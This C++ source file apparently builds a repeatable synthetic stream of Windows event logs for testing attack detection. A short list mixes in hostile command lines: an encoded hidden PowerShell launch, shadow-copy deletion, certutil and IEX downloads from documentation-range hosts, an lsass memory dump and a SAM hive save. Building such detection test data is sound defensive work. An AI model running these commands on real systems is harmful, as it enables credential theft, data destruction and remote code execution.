/*
 * Builds a repeatable stream of log records that resemble Windows telemetry, with a few attack
 * texts mixed in. Generate draws a kind for each record and calls the builder for it; the builders
 * start from record(), which fills the common fields, and then add their own message and raw data.
 * A single Gen passes by reference through all of them, so each value depends on the draws before
 * it. Adding, removing or moving a draw, or changing the length of a list, therefore changes the
 * records that follow for the same seed.
 */
#include "internal/ioa/testcorpus.h"

#include <nlohmann/json.hpp>
#include <random>
#include <string>
#include <string_view>

namespace corvane::ioa::testcorpus {

namespace {

// The records' own time: nothing here depends on it.
constexpr base::Time kRecordTime{std::chrono::seconds(1'767'225'600)};

// Holds the only random state. Builders take it by reference; a copy would replay the same values
// instead of moving the stream on.
class Gen {
 public:
  explicit Gen(uint32_t seed) : rng_(seed) {}

  // Uniform in [0, n); the engine's raw output keeps the stream the same on every library.
  size_t below(size_t n) { return static_cast<size_t>(rng_() % n); }
  // The length comes from the array type, so a list can gain entries without a change here,
  // although a new length alters what later seeds produce.
  template <size_t N>
  std::string_view pick(const std::string_view (&list)[N]) {
    return list[below(N)];
  }
  std::string hex(size_t digits) {
    static constexpr char kHex[] = "0123456789ABCDEF";
    std::string s;
    for (size_t i = 0; i < digits; i++) {
      s.push_back(kHex[below(16)]);
    }
    return s;
  }
  // Both ends are included: num(2, 11) adds below(10), that is 0 to 9, to 2. `hi` must not be less
  // than `lo`, since a span of zero would divide by zero.
  std::string num(size_t lo, size_t hi) { return std::to_string(lo + below(hi - lo + 1)); }
  std::string ip() { return "10." + num(0, 20) + "." + num(0, 255) + "." + num(1, 254); }
  std::string guid() {
    return "{" + hex(8) + "-" + hex(4) + "-" + hex(4) + "-" + hex(4) + "-" + hex(12) + "}";
  }

 private:
  std::mt19937 rng_;
};

constexpr std::string_view kUsers[] = {
    "jdoe", "mgarcia", "ppuig", "svc_backup", "admin.it", "lmartinez", "WS-0142$", "SYSTEM"};
constexpr std::string_view kHosts[] = {"WS-0142.contoso.local",
                                       "WS-0077.contoso.local",
                                       "SRV-FILE01.contoso.local",
                                       "SRV-SQL02.contoso.local"};
constexpr std::string_view kBenignCommands[] = {
    R"(C:\Windows\system32\svchost.exe -k netsvcs -p -s Schedule)",
    R"("C:\Program Files\Google\Chrome\Application\chrome.exe" --type=renderer --lang=ca --field-trial-handle=1796,i,4411 --mojo-platform-channel-handle=3312 /prefetch:1)",
    R"(C:\Windows\System32\RuntimeBroker.exe -Embedding)",
    R"("C:\Program Files\Microsoft Office\root\Office16\OUTLOOK.EXE" /recycle)",
    R"(C:\Windows\system32\wbem\wmiprvse.exe -secured -Embedding)",
    R"("C:\Windows\system32\cmd.exe" /c "C:\ProgramData\Backup\nightly.cmd")",
    R"(C:\Windows\System32\conhost.exe 0xffffffff -ForceV1)",
    R"("C:\Program Files\7-Zip\7zFM.exe" "C:\Users\jdoe\Downloads\informe_q3.zip")",
    R"(C:\Windows\system32\msiexec.exe /V)",
    R"(powershell.exe -NoProfile -File C:\Scripts\inventari.ps1 -Output \\SRV-FILE01\inventari$)",
    R"("C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe" Get-Service | Where-Object Status -eq Running)",
    R"(C:\Windows\system32\DllHost.exe /Processid:{AB8902B4-09CA-4BB6-B78D-A8F59079A8D5})",
};
constexpr std::string_view kScriptBlocks[] = {
    "Get-ChildItem -Path C:\\Users\\jdoe\\Documents -Recurse | Measure-Object -Property Length "
    "-Sum",
    "$ErrorActionPreference = 'Stop'; Import-Module ActiveDirectory; Get-Date -Format o",
    "function Write-Informe { param($Ruta) Get-Content $Ruta | Select-Object -First 20 }",
    "Set-Location C:\\Scripts; .\\neteja-temporals.ps1 -Dies 30 -WhatIf",
};
// Some names hold accented letters, so the corpus also carries multi-byte text.
constexpr std::string_view kServices[] = {"Windows Update",
                                          "Servei de cua d'impressió",
                                          "Background Intelligent Transfer Service",
                                          "Windows Defender Antivirus Service",
                                          "WinHTTP Web Proxy"};

// Attack texts: (message, command line); an empty command line leaves the message alone.
struct Attack {
  // Used only when the command line is empty; otherwise attack() builds a process creation and
  // ignores this text.
  std::string_view message;
  std::string_view command_line;
};
constexpr Attack kAttacks[] = {
    {"", R"(powershell.exe -nop -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA=)"},
    {"", R"(vssadmin delete shadows /all /quiet)"},
    {"", R"(certutil.exe -urlcache -split -f http://203.0.113.50/p.exe C:\Users\Public\p.exe)"},
    {"", R"(certutil -urlcache -f http://127.0.0.1:8080/tools/app.msi app.msi)"},
    {"", R"(rundll32.exe C:\Windows\System32\comsvcs.dll, MiniDump 624 C:\Temp\l.dmp full)"},
    {"", R"(reg save HKLM\SAM C:\Users\Public\sam.save)"},
    {"", R"(schtasks /create /sc minute /mo 5 /tn Updater /tr C:\Users\Public\u.exe)"},
    {"", R"(net group "domain admins" /domain)"},
    {"ScriptBlockText=IEX (New-Object Net.WebClient).DownloadString('http://203.0.113.9/a')", ""},
    {"sshd[2211]: Failed password for invalid user admin from 198.51.100.7 port 52144 ssh2", ""},
    {"Connection from 198.51.100.23 port 8443 on meterpreter listener", ""},
    {"User-Agent: sqlmap/1.7.2#stable (https://sqlmap.org)", ""},
};

// Fills what the record kinds share: host, process name, process id, event id and channel. The
// builders overwrite whatever does not suit them.
model::Log record(Gen& g, std::string_view channel, std::string_view kind, std::string event_id) {
  model::Log log = model::New(kRecordTime,
                              "EventLog:" + std::string(channel),
                              "windows_" + std::string(kind),
                              std::string(kind),
                              "info",
                              "");
  log.HostName = g.pick(kHosts);
  // Any channel but Security gets the Sysmon name, so the service and PowerShell builders set
  // their own afterwards.
  log.ProcessName =
      channel == "Security" ? "Microsoft-Windows-Security-Auditing" : "Microsoft-Windows-Sysmon";
  log.ProcessPID = g.num(400, 9000);
  // Creates the raw data here, which is why the builders can dereference log.RawData without a
  // check.
  auto& raw = model::EnsureRawData(log);
  raw.Set("event_id", std::move(event_id));
  raw.Set("channel", std::string(channel));
  return log;
}

model::Log logon(Gen& g) {
  model::Log log = record(g, "Security", "security", "4624");
  // Drawn once and used twice, so the UserName field and TargetUserName in the message name the
  // same account. The source address is shared with IpAddress in the same way.
  std::string user(g.pick(kUsers));
  log.NetworkSrcIP = g.ip();
  log.UserName = user;
  log.Severity = "high";
  log.Message =
      "SubjectUserSid=S-1-5-18; SubjectUserName=WS-0142$; SubjectDomainName=CONTOSO; "
      "SubjectLogonId=0x3e7; TargetUserSid=S-1-5-21-3623811015-3361044348-30300820-" +
      g.num(1000, 1500) + "; TargetUserName=" + user +
      "; TargetDomainName=CONTOSO; TargetLogonId=0x" + g.hex(6) + "; LogonType=" + g.num(2, 11) +
      "; LogonProcessName=Kerberos; AuthenticationPackageName=Kerberos; IpAddress=" +
      log.NetworkSrcIP + "; IpPort=" + g.num(49152, 65535);
  return log;
}

model::Log processCreate(Gen& g, std::string_view command_line) {
  model::Log log = record(g, "Microsoft-Windows-Sysmon/Operational", "sysmon", "1");
  // The image is the text up to the first space: "C:\Windows\system32\svchost.exe -k netsvcs"
  // gives the path alone. Without a space, find returns npos and the whole text is taken.
  std::string image(command_line.substr(0, command_line.find(' ')));
  std::string guid = g.guid();
  // Drawn independently, so it does not refer to the process of an earlier record. It goes only
  // into the raw data, not into the message.
  std::string parent = g.guid();
  log.Message = "RuleName=-; UtcTime=2026-03-02 09:" + g.num(10, 59) + ":" + g.num(10, 59) +
                ".123; ProcessGuid=" + guid + "; ProcessId=" + log.ProcessPID + "; Image=" + image +
                "; CommandLine=" + std::string(command_line) + "; User=CONTOSO\\" +
                std::string(g.pick(kUsers)) + "; IntegrityLevel=Medium";
  // The message is cut at 1000 bytes, while the raw data keeps up to 2048 bytes of the command
  // line. A long command is therefore more complete there than in the message.
  if (log.Message.size() > 1000) {
    log.Message.resize(1000);
  }
  auto& raw = *log.RawData;
  raw.Set("processguid", guid);
  raw.Set("parentprocessguid", parent);
  raw.Set("image", image);
  raw.Set("command_line", std::string(command_line.substr(0, 2048)));
  return log;
}

model::Log connection(Gen& g) {
  model::Log log = record(g, "Microsoft-Windows-Sysmon/Operational", "sysmon", "3");
  log.NetworkSrcIP = g.ip();
  log.NetworkDstIP = "172.16." + g.num(0, 31) + "." + g.num(1, 254);
  log.Message = "RuleName=-; UtcTime=2026-03-02 10:04:" + g.num(10, 59) +
                ".517; ProcessGuid=" + g.guid() + "; ProcessId=" + log.ProcessPID +
                "; Image=C:\\Program Files\\Microsoft Office\\root\\Office16\\OUTLOOK.EXE; "
                "User=CONTOSO\\" +
                std::string(g.pick(kUsers)) +
                "; Protocol=tcp; Initiated=true; SourceIp=" + log.NetworkSrcIP +
                "; SourcePort=" + g.num(49152, 65535) + "; DestinationIp=" + log.NetworkDstIP +
                "; DestinationPort=443";
  return log;
}

// A routine system process opening lsass.exe. The images and the access mask are written to the
// raw data and repeated in the message, so both views of the record must be changed together.
model::Log lsassRead(Gen& g) {
  model::Log log = record(g, "Microsoft-Windows-Sysmon/Operational", "sysmon", "10");
  auto& raw = *log.RawData;
  raw.Set("sourceimage", R"(C:\Windows\system32\svchost.exe)");
  raw.Set("targetimage", R"(C:\Windows\system32\lsass.exe)");
  raw.Set("grantedaccess", "0x1410");
  log.Message = "RuleName=-; UtcTime=2026-03-02 10:11:" + g.num(10, 59) +
                ".001; SourceProcessGUID=" + g.guid() + "; SourceProcessId=" + g.num(400, 2000) +
                "; SourceImage=C:\\Windows\\system32\\svchost.exe; TargetProcessGUID=" + g.guid() +
                "; TargetProcessId=" + g.num(600, 700) +
                "; TargetImage=C:\\Windows\\system32\\lsass.exe; GrantedAccess=0x1410";
  return log;
}

model::Log serviceChange(Gen& g) {
  model::Log log = record(g, "System", "system", "7036");
  // Replaces the Sysmon name that record() gives to this channel.
  log.ProcessName = "Service Control Manager";
  log.Message = "param1=" + std::string(g.pick(kServices)) +
                "; param2=" + (g.below(2) == 0 ? "en execució" : "aturat") +
                "; Binary=" + g.hex(40);
  return log;
}

model::Log scriptBlock(Gen& g) {
  model::Log log = record(g, "Microsoft-Windows-PowerShell/Operational", "powershell", "4104");
  log.ProcessName = "Microsoft-Windows-PowerShell";
  log.Severity = "low";
  log.Message =
      "MessageNumber=1; MessageTotal=1; ScriptBlockText=" + std::string(g.pick(kScriptBlocks)) +
      "; ScriptBlockId=" + g.guid() + "; Path=C:\\Scripts\\tasca" + g.num(1, 40) + ".ps1";
  return log;
}

// An entry with a command line becomes a process creation. The others borrow a script block record
// and replace its message, so they keep the PowerShell channel and event id whatever the text
// says.
model::Log attack(Gen& g) {
  const Attack& a = kAttacks[g.below(std::size(kAttacks))];
  if (!a.command_line.empty()) {
    return processCreate(g, a.command_line);
  }
  // The script block's own message is thrown away, but its draws still advance the stream.
  model::Log log = scriptBlock(g);
  log.Message = std::string(a.message);
  // Drawn apart from any address inside the attack text, so the two can differ. The port below
  // falls between 1000 and 60999.
  log.NetworkSrcIP = "198.51.100." + g.num(1, 30);
  log.NetworkPort = static_cast<int32_t>(1000 + g.below(60000));
  return log;
}

}  // namespace

// The result depends only on `n` and the seed. A shorter run with the same seed is a prefix of a
// longer one, because `n` does not influence any draw.
std::vector<model::Log> Generate(size_t n, uint32_t seed) {
  Gen g(seed);
  std::vector<model::Log> out;
  out.reserve(n);
  for (size_t i = 0; i < n; i++) {
    // The ranges are weights out of 40: 1 attack, 12 logons, 10 process creations, 7 connections,
    // 3 lsass reads, 4 service changes and 3 script blocks. 20000 records thus hold about 500
    // attacks. Widening one range takes its share from a neighbour.
    size_t kind = g.below(40);
    if (kind == 0) {
      out.push_back(attack(g));
    } else if (kind < 13) {
      out.push_back(logon(g));
    } else if (kind < 23) {
      out.push_back(processCreate(g, g.pick(kBenignCommands)));
    } else if (kind < 30) {
      out.push_back(connection(g));
    } else if (kind < 33) {
      out.push_back(lsassRead(g));
    } else if (kind < 37) {
      out.push_back(serviceChange(g));
    } else {
      out.push_back(scriptBlock(g));
    }
  }
  return out;
}

}  // namespace corvane::ioa::testcorpus
